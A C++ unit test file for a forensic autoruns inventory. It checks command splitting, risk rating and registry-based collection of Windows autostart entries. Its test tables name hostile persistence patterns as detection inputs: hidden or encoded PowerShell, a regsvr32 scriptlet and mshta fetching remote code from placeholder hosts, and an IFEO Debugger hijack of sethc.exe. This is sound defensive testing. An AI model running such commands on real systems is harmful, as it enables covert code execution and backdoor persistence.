// The autoruns inventory: the command-line split and the risk rules as tables, and the
// eight places read from a .reg fixture through the registry port (the emulated registry
// on Linux, the real one under Wine), with and without administrator rights.
#include "forensics/autoruns_collector.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "forensics/page_sink.h"
#include "forensics/rebased_registry.h"
#include "forensics/record_view.h"
#include "support/temp_root.h"

namespace corvantix::forensics {
namespace {

using ::testing::ElementsAre;
using testing::field_text;

// Checks how an autostart command becomes a program, its arguments and a risk, and how registry
// places become records. program_path_from_command splits the text and autorun_risk rates the
// split result, so a wrong split can also change a rating. The fixture tests load registry values,
// run collect_autoruns into a sink and compare records as flat rows. The elevated flag in the
// context decides whether the machine-wide places are read or turned into warnings.
TEST(ProgramPathFromCommand, SplitsProgramAndArguments) {
  const std::optional<std::string> none;
  // An unquoted program ends at the first .exe that has white space or the end of the text after
  // it. In "C:\tools.exe\bin\run.exe --go" the first .exe is followed by a backslash and is passed
  // over, the second by a blank and ends the path. If there is no such .exe, the split falls on
  // the first white space.
  struct Case {
    const char* rule;
    const char* command;
    // A missing part is an empty optional, not an empty string. Outer blanks are cut from the
    // arguments but inner ones stay, so "-x  /y " becomes "-x  /y".
    std::optional<std::string> program, arguments;
  } cases[] = {
      {"a quoted path with spaces, then arguments", "\"C:\\Program Files\\A\\a.exe\" -x  /y ",
       "C:\\Program Files\\A\\a.exe", "-x  /y"},
      {"quotes with nothing between them", "\"\" --only-args", none, "--only-args"},
      {"a quoted program alone", "  \"C:\\a b\\c.exe\"", "C:\\a b\\c.exe", none},
      {"an unquoted path with spaces ending in .exe before a blank",
       "C:\\Program Files\\A\\a.EXE /run", "C:\\Program Files\\A\\a.EXE", "/run"},
      {"a folder named like a program does not end the path", "C:\\tools.exe\\bin\\run.exe --go",
       "C:\\tools.exe\\bin\\run.exe", "--go"},
      {".exe followed by a tab", "a.exe\tb", "a.exe", "b"},
      {"a leading quote without a closing one stays in the program", "\"C:\\a.exe -x",
       "\"C:\\a.exe", "-x"},
      {"no .exe: split at the first white space", "rundll32 shell32.dll,Control_RunDLL", "rundll32",
       "shell32.dll,Control_RunDLL"},
      {"no .exe and no white space", "explorer", "explorer", none},
      {".exe followed by a comma is no end", "C:\\Windows\\userinit.exe,",
       "C:\\Windows\\userinit.exe,", none},
      {"a no-break space is white space",
       "notepad\xC2\xA0"
       "file.txt",
       "notepad", "file.txt"},
      {"an ideographic space before .exe ends nothing but splits",
       "tool\xE3\x80\x80"
       "a b",
       "tool", "a b"},
  };
  for (const Case& c : cases) {
    const std::optional<CommandParts> parts = program_path_from_command(c.command);
    // Parts exist as soon as the command has any content: "\"\" --only-args" gives parts with
    // arguments and no program.
    ASSERT_TRUE(parts.has_value()) << c.rule;
    EXPECT_EQ(parts->program, c.program) << c.rule;
    EXPECT_EQ(parts->arguments, c.arguments) << c.rule;
  }
  // White space alone, the no-break space included, gives no parts at all, which differs from
  // parts without a program.
  for (const char* empty : {"", "   ", "\t\xC2\xA0\n"}) {
    EXPECT_FALSE(program_path_from_command(empty).has_value()) << "'" << empty << "'";
  }
}

TEST(AutorunRisk, RatesByTheFirstMatchingMarker) {
  struct Case {
    const char* rule;
    const char* command;
    const char* risk;
  } cases[] = {
      {"-NoP -W Hidden in any letter case", "powershell.exe -NoP -W Hidden -c x", "high"},
      {"-enc with a blank after it", "powershell -enc SQBFAFgA", "high"},
      {"-enc at the very end is not the marker", "powershell.exe -enc", "low"},
      {"-EncodedCommand needs nothing after it", "pwsh -EncodedCommand", "high"},
      {"cmd /c iex", "cmd.exe /c iex (x)", "high"},
      {"a javascript: address", "mshta javascript:alert(1)", "high"},
      {"regsvr32 scriptlet", "regsvr32 /s /u /i:http://x/a.sct scrobj.dll", "high"},
      {"mshta with an https address", "C:\\Windows\\System32\\mshta.exe https://x/a.hta", "high"},
      {"rundll32 with a web address", "rundll32.exe.exe url.dll,OpenURL http://x", "high"},
      {"rundll32 with a DLL and no web address", "rundll32.exe shell32.dll,Control_RunDLL", "low"},
      {"a script host named only in the arguments", "cmd.exe mshta https://x", "low"},
      {"a program under C:\\Users\\Public", "C:\\Users\\Public\\a.exe", "medium"},
      {"a program under the user's temp folder", "C:\\Users\\me\\AppData\\Local\\Temp\\x.exe",
       "medium"},
      {"C:\\Users\\Public named only in the arguments", "C:\\Tools\\a.exe C:\\Users\\Public\\x",
       "low"},
      {"an ordinary program", "\"C:\\Program Files\\A\\a.exe\" --tray", "low"},
  };
  for (const Case& c : cases) {
    // The command goes through the real split first, so a row covers both functions together.
    EXPECT_EQ(autorun_risk(program_path_from_command(c.command)), c.risk) << c.rule;
  }
  // This is the case behind the Blank and Empty values of the fixture, which are still recorded
  // and get the rating low.
  EXPECT_EQ(autorun_risk(std::nullopt), "low") << "no program at all";
}

class AutorunsFixture : public ::testing::Test {
 protected:
  // A fatal failure in SetUp makes GoogleTest skip the test body, so no test runs against a
  // registry that was not loaded.
  void SetUp() override { ASSERT_TRUE(registry_.load_fixture("forensic_autoruns.reg").ok()); }

  // Record id tail, raw command, executable, arguments, kind and risk of each record.
  struct Row {
    std::string id, raw, executable, arguments, kind, risk;
    // ElementsAre needs this comparison to match whole rows.
    bool operator==(const Row&) const = default;
  };
  // field_text marks a field without a value as kAbsent, which keeps it apart from an empty one:
  // the Empty value has the raw command "" but an absent executable.
  static std::vector<Row> rows(const std::vector<ArtifactRecord>& records) {
    std::vector<Row> out;
    for (const ArtifactRecord& r : records) {
      out.push_back({r.record_id, field_text(r, "rawCommand"), field_text(r, "executable"),
                     field_text(r, "arguments"), field_text(r, "kind"), field_text(r, "risk")});
    }
    return out;
  }

  // Elevation is set by hand, so the result does not depend on the rights of the test process. The
  // rebased registry maps the HKCU and HKLM places onto keys below the fixture key. The temporary
  // it returns lives until the end of the return statement and so outlasts the collector's use of
  // it.
  ReadStats collect(bool elevated, PageSink& sink) {
    CollectContext context;
    context.elevated = elevated;
    return collect_autoruns(*testing::rebased(registry_), context, sink);
  }

  // registry_ is built from root_, so root_ has to be declared first; it is then also destroyed
  // last.
  testing::TempRoot root_;
  testing::TestRegistry registry_{root_};
};

// The closing colon lets a value name be appended and keeps this prefix from matching ids of
// RunOnce.
constexpr const char* kRun = "autorun:HKCU:Software\\Microsoft\\Windows\\CurrentVersion\\Run:";
using testing::kAbsent;

TEST_F(AutorunsFixture, AnOrdinaryProcessReadsTheUserPlacesAndSkipsTheMachineOnes) {
  PageSink sink(1000);
  const ReadStats stats = collect(false, sink);
  using R = Row;
  // Variables such as %APPDATA% stay unexpanded in both the raw command and the executable. The
  // Listed value holds several strings, which are joined by line feeds; the line feed counts as
  // white space after .exe, so the second program ends up as the arguments of the first.
  EXPECT_THAT(
      rows(sink.records()),
      ElementsAre(
          R{std::string(kRun) + "Blank", "   ", kAbsent, kAbsent, "run", "low"},
          R{std::string(kRun) + "Empty", "", kAbsent, kAbsent, "run", "low"},
          R{std::string(kRun) + "Expanded", "%APPDATA%\\Tools\\sync.exe /quiet",
            "%APPDATA%\\Tools\\sync.exe", "/quiet", "run", "low"},
          R{std::string(kRun) + "Listed", "C:\\One\\one.exe\nC:\\Two\\two.exe", "C:\\One\\one.exe",
            "C:\\Two\\two.exe", "run", "low"},
          R{std::string(kRun) + "Public", "C:\\Users\\Public\\helper.exe",
            "C:\\Users\\Public\\helper.exe", kAbsent, "run", "medium"},
          R{std::string(kRun) + "Updater", "\"C:\\Program Files\\Acme\\update.exe\" --background",
            "C:\\Program Files\\Acme\\update.exe", "--background", "run", "low"},
          R{"autorun:HKCU:Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce:Stealth",
            "powershell.exe -NoP -W Hidden -c Get-Date", "powershell.exe",
            "-NoP -W Hidden -c Get-Date", "run-once", "high"},
          R{"autorun:HKCU:Software\\Microsoft\\Windows NT\\CurrentVersion\\Windows:Load",
            "C:\\Legacy\\loader.exe", "C:\\Legacy\\loader.exe", kAbsent, "load", "low"}));
  EXPECT_THAT(
      stats.warnings,
      ElementsAre("skipped Software\\Microsoft\\Windows\\CurrentVersion\\Run (admin required)",
                  "skipped Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce (admin "
                  "required)",
                  "skipped Software\\Microsoft\\Windows NT\\CurrentVersion\\Winlogon "
                  "(admin required)",
                  "skipped Software\\Microsoft\\Windows NT\\CurrentVersion\\Image File "
                  "Execution Options (admin required)"));
  // The four skipped machine places count as scanned too, hence 8. The 8 records are six from Run,
  // one from RunOnce and the Load value.
  EXPECT_EQ(stats.scanned_sources, 8u);
  EXPECT_EQ(stats.emitted_records, 8u);
  EXPECT_EQ(stats.skipped_records, 0u);
  EXPECT_FALSE(stats.truncated);

  // Updater is the sixth value of Run, and Run is the first place read.
  const ArtifactRecord& updater = sink.records()[5];
  EXPECT_EQ(updater.artifact_id, "autoruns-inventory");
  EXPECT_EQ(updater.record_kind, "autorun-entry");
  // The parent names the place alone, so the entries of one key share it, while the record id adds
  // the value name.
  EXPECT_EQ(updater.parent_id,
            "autorun-loc:HKCU:Software\\Microsoft\\Windows\\CurrentVersion\\Run");
  EXPECT_EQ(updater.primary, "Updater");
  EXPECT_EQ(updater.secondary, "HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run");
  EXPECT_FALSE(updater.timeline_ts.has_value());
  EXPECT_TRUE(updater.timestamps.empty());
  EXPECT_THAT(testing::field_keys(updater), ElementsAre("hive", "subKey", "valueName", "rawCommand",
                                                        "executable", "arguments", "kind", "risk"));
  // The indexes 3, 4 and 5 are rawCommand, executable and arguments in the key order checked just
  // above; a new field before them would shift these checks.
  EXPECT_EQ(updater.fields[3].redaction, Redaction::path);
  EXPECT_EQ(updater.fields[4].redaction, Redaction::path);
  EXPECT_EQ(updater.fields[5].redaction, Redaction::user_text);
}

TEST_F(AutorunsFixture, AnElevatedProcessReadsTheMachinePlacesButNeverTheSignInPassword) {
  PageSink sink(1000);
  const ReadStats stats = collect(true, sink);
  std::vector<Row> machine;
  for (const Row& row : rows(sink.records())) {
    if (row.id.starts_with("autorun:HKLM:")) machine.push_back(row);
  }
  using R = Row;
  // Userinit ends in ".exe,", and the comma is no end of a program, so it stays in the executable.
  EXPECT_THAT(
      machine,
      ElementsAre(
          R{"autorun:HKLM:Software\\Microsoft\\Windows\\CurrentVersion\\Run:Web",
            "C:\\Windows\\System32\\mshta.exe https://example.invalid/a.hta",
            "C:\\Windows\\System32\\mshta.exe", "https://example.invalid/a.hta", "run", "high"},
          R{"autorun:HKLM:Software\\Microsoft\\Windows NT\\CurrentVersion\\Winlogon:Shell",
            "explorer.exe", "explorer.exe", kAbsent, "winlogon", "low"},
          R{"autorun:HKLM:Software\\Microsoft\\Windows NT\\CurrentVersion\\Winlogon:Userinit",
            "C:\\Windows\\system32\\userinit.exe,", "C:\\Windows\\system32\\userinit.exe,", kAbsent,
            "winlogon", "low"}));
  // The message after << is built only when the check fails, so front() is not called on an empty
  // list.
  EXPECT_TRUE(stats.warnings.empty()) << stats.warnings.front();
  EXPECT_EQ(stats.scanned_sources, 8u);
  // The 8 user records of the ordinary run plus these 3 machine records.
  EXPECT_EQ(stats.emitted_records, 11u);
  // A record id ends in the value name and rawCommand holds its data, so the two searches cover
  // both the name and the content of the password value.
  for (const ArtifactRecord& r : sink.records()) {
    EXPECT_EQ(r.record_id.find("DefaultPassword"), std::string::npos);
    EXPECT_EQ(field_text(r, "rawCommand").find("correct horse"), std::string::npos);
  }
}

TEST_F(AutorunsFixture, TheSinkCapEndsTheRunAtOnce) {
  PageSink sink(2);
  const ReadStats stats = collect(false, sink);
  EXPECT_EQ(sink.records().size(), 2u);
  EXPECT_TRUE(stats.truncated);
  EXPECT_EQ(stats.emitted_records, 2u);
  // Run alone has six values, so a cap of 2 is reached inside the first place. The later places
  // are not visited, and so their "admin required" warnings do not appear.
  EXPECT_EQ(stats.scanned_sources, 1u);
  EXPECT_TRUE(stats.warnings.empty());
}

// A value type the registry does not know makes the listing untrustworthy: the whole
// place is dropped with one warning, the others are still read.
TEST_F(AutorunsFixture, AnUnknownValueTypeDiscardsThePlace) {
  // This load adds to the fixture from SetUp: Run keeps its six values and gains Zzz, whose type
  // hex(c) is 12 in decimal.
  ASSERT_TRUE(registry_
                  .load("Windows Registry Editor Version 5.00\n\n"
                        "[HKEY_CURRENT_USER\\Software\\CorvantixTest\\Fixture\\HKCU\\Software\\"
                        "Microsoft\\Windows\\CurrentVersion\\Run]\n"
                        "\"Zzz\"=hex(c):01,02\n")
                  .ok());
  PageSink sink(1000);
  const ReadStats stats = collect(false, sink);
  ASSERT_FALSE(stats.warnings.empty());
  EXPECT_EQ(stats.warnings.front(),
            "Software\\Microsoft\\Windows\\CurrentVersion\\Run: invalid registry value type 12");
  // One warning for Run and four for the machine places that need elevation.
  EXPECT_EQ(stats.warnings.size(), 5u);
  // The six good values go as well, so none of the records may come from Run.
  for (const ArtifactRecord& r : sink.records()) EXPECT_FALSE(r.record_id.starts_with(kRun));
  EXPECT_EQ(sink.records().size(), 2u) << "RunOnce and the legacy Load value";
}

// A program's debugger is the "Debugger" value of its own key below Image File Execution
// Options: each one is an entry of that place, named by the key that holds it.
TEST_F(AutorunsFixture, EachProgramsDebuggerIsAnEntryOfImageFileExecutionOptions) {
  // The closing bracket is left off so that a program's key name can be appended to it.
  const std::string ifeo =
      "[HKEY_CURRENT_USER\\Software\\CorvantixTest\\Fixture\\HKLM\\Software\\Microsoft\\"
      "Windows NT\\CurrentVersion\\Image File Execution Options";
  // notepad.exe has a key but no Debugger value and so must give no entry, which leaves two
  // entries from three keys.
  ASSERT_TRUE(registry_
                  .load("Windows Registry Editor Version 5.00\n\n" + ifeo + "\\sethc.exe]\n" +
                        "\"Debugger\"=\"C:\\\\Windows\\\\System32\\\\cmd.exe\"\n\n" + ifeo +
                        "\\notepad.exe]\n\"MitigationOptions\"=hex(b):00,01,00,00,00,00,00,00\n\n" +
                        ifeo +
                        "\\utilman.exe]\n\"Debugger\"=\"C:\\\\Users\\\\Public\\\\u.exe /x\"\n")
                  .ok());
  PageSink sink(1000);
  const ReadStats stats = collect(true, sink);
  constexpr const char* kIfeo =
      "Software\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options";
  // These pointers refer to the sink's own records, so nothing may be emitted while they are in
  // use.
  std::vector<const ArtifactRecord*> entries;
  for (const ArtifactRecord& r : sink.records()) {
    if (field_text(r, "kind") == "ifeo") entries.push_back(&r);
  }
  ASSERT_EQ(entries.size(), 2u);
  using R = Row;
  EXPECT_THAT(rows({*entries[0], *entries[1]}),
              ElementsAre(R{std::string("autorun:HKLM:") + kIfeo + "\\sethc.exe:Debugger",
                            "C:\\Windows\\System32\\cmd.exe", "C:\\Windows\\System32\\cmd.exe",
                            kAbsent, "ifeo", "low"},
                          R{std::string("autorun:HKLM:") + kIfeo + "\\utilman.exe:Debugger",
                            "C:\\Users\\Public\\u.exe /x", "C:\\Users\\Public\\u.exe", "/x", "ifeo",
                            "medium"}));
  const ArtifactRecord& sethc = *entries[0];
  // The parent is the place itself, while the id, the secondary text and subKey name the program's
  // key below it.
  EXPECT_EQ(sethc.parent_id, std::string("autorun-loc:HKLM:") + kIfeo);
  EXPECT_EQ(sethc.primary, "Debugger");
  EXPECT_EQ(sethc.secondary, std::string("HKLM\\") + kIfeo + "\\sethc.exe");
  EXPECT_EQ(field_text(sethc, "subKey"), std::string(kIfeo) + "\\sethc.exe");
  EXPECT_TRUE(stats.warnings.empty()) << stats.warnings.front();
  // The 11 records of the elevated run plus the two debuggers.
  EXPECT_EQ(stats.emitted_records, 13u);
}

}  // namespace
}  // namespace corvantix::forensics
